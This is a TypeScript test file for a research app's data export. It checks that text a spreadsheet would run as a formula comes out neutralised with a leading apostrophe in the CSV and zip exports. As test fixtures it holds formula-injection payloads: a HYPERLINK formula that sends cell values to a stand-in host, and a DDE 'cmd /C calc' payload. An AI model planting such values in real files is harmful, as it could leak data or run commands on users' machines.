// A text a spreadsheet would run, stored in every kind of text column, comes out as inert text in
// every file the researchers open: the folder export in both flavours and the dashboard's zip.
import { mkdtemp, readFile, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { parse } from "csv-parse/sync";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { insertGame } from "../db/games.ts";
import { playerRow } from "../test/playerRow.ts";
import { DIALECTS } from "../test/testDatabases.ts";
import { insertQuestions, startTestApp, type TestApp } from "../test/testing.ts";
import { unzip } from "../test/unzip.ts";
import { ANSWERS_FILE, ITEMS_FILE, PLAYERS_FILE } from "./codebook.ts";
import { exportData } from "./export.ts";

const TOKEN = "tok-5c2e9a7d1b3f8e6a4c0d2b";
const LINK = '=HYPERLINK("http://x/?v="&E2&F2,"Cliquer")';
const CSV_FILES = ["players.csv", "games.csv", "answers.csv", "items.csv"];

/** A cell a spreadsheet would run: a formula start that is not a plain number. */
function live(cell: string): boolean {
  return /^[=+\-@\t\r\uFF1D\uFF0B\uFF0D\uFF20]/.test(cell) && !/^-[0-9]+([.,][0-9]+)?$/.test(cell);
}

describe.each(DIALECTS)("formula texts on %s", (dialect) => {
  let t: TestApp;
  let dir: string;
  beforeEach(async () => {
    t = await startTestApp(dialect, { researchToken: TOKEN });
    dir = await mkdtemp(join(tmpdir(), "kelbra-formulas-"));
  });
  afterEach(async () => {
    await t.close();
    await rm(dir, { recursive: true, force: true });
  });

  it("are written inert in every CSV file, in both flavours and in the zip", async () => {
    // Stored before sign-up checked its values, as an older server let them through.
    const player = await t.db
      .insertInto("players")
      .values(
        playerRow({
          party_number: "fx01",
          level_school: LINK,
          school_subject: "+cmd|' /C calc'!A0",
          sexe: "@SUM(A1)",
          objectif_sante: "-2+3",
          objectifs_precis: "\t=1+1",
        }),
      )
      .returning("id")
      .executeTakeFirstOrThrow();
    const [question] = await insertQuestions(t.db, [{ key: "@cle", category: 1, points: [2, -1] }]);
    await t.db
      .updateTable("answers")
      .set({ entitled: LINK })
      .where("question_id", "=", question as number)
      .execute();
    const chosen = await t.db
      .selectFrom("answers")
      .select("id")
      .where("question_id", "=", question as number)
      .where("position", "=", 1)
      .executeTakeFirstOrThrow();
    await insertGame(
      t.db,
      {
        player_id: player.id,
        game_uid: null,
        played_at: "2026-03-02 10:00:00",
        stored_at: "2026-03-02 10:00:00",
        score_sante: 0,
        score_alimentation: -1,
        score_situation: 0,
        score_activite: 0,
        score_total: -1,
        max_total: 2,
        min_total: -1,
      },
      [
        {
          position: 1,
          question_id: question as number,
          answer_position: 1,
          answer_id: chosen.id,
          answer_text: LINK,
          points: -1,
          best_points: 2,
          ms: 900,
        },
      ],
    );

    const standard = join(dir, "standard");
    const excel = join(dir, "excel");
    await exportData(t.db, standard);
    await exportData(t.db, excel, () => {}, "excel");
    const zip = await t.app.inject({
      url: "/recherche/api/export.zip",
      headers: { authorization: `Bearer ${TOKEN}` },
    });
    expect(zip.statusCode).toBe(200);
    const zipped = unzip(zip.rawPayload);

    const written: Record<string, Record<string, string>[]> = {};
    for (const name of CSV_FILES) {
      written[`standard/${name}`] = parse(await readFile(join(standard, name), "utf8"), {
        columns: true,
      });
      written[`excel/${name}`] = parse(await readFile(join(excel, name)), {
        bom: true,
        delimiter: ";",
        columns: true,
      });
      written[`zip/${name}`] = parse(zipped.get(name) ?? "", { columns: true });
    }

    for (const flavour of ["standard", "excel", "zip"]) {
      const cells = Object.entries(written)
        .filter(([file]) => file.startsWith(`${flavour}/`))
        .flatMap(([, rows]) => rows.flatMap((row) => Object.values(row)));
      expect(cells.filter(live), flavour).toEqual([]);
      const [profile] = written[`${flavour}/${PLAYERS_FILE}`] ?? [];
      expect(profile, flavour).toMatchObject({
        level_school: `'${LINK}`,
        school_subject: "'+cmd|' /C calc'!A0",
        sexe: "'@SUM(A1)",
        objectif_sante: "'-2+3",
        objectifs_precis: "'\t=1+1",
      });
      const [answer] = written[`${flavour}/${ANSWERS_FILE}`] ?? [];
      expect(answer, flavour).toMatchObject({ cle: "'@cle", answer: `'${LINK}`, points: "-1" });
      const [item] = written[`${flavour}/${ITEMS_FILE}`] ?? [];
      expect(item?.cle, flavour).toBe("'@cle");
    }
    expect(zipped.get("codebook.md")).toContain("précédé d'une apostrophe `'` ajoutée à l'export");
    // Numbers stay numbers, negative ones included.
    const [run] = written["standard/games.csv"] ?? [];
    expect(run).toMatchObject({ score_alimentation: "-1", score_total: "-1", min_total: "-1" });
    expect(written["excel/games.csv"]?.[0]?.score_total).toBe("-1");
    // The quote sits inside the quoted cell, where every spreadsheet keeps it.
    const raw = await readFile(join(standard, PLAYERS_FILE), "utf8");
    expect(raw).toContain(`"'=HYPERLINK(""http://x/?v=""&E2&F2,""Cliquer"")"`);
  });
});
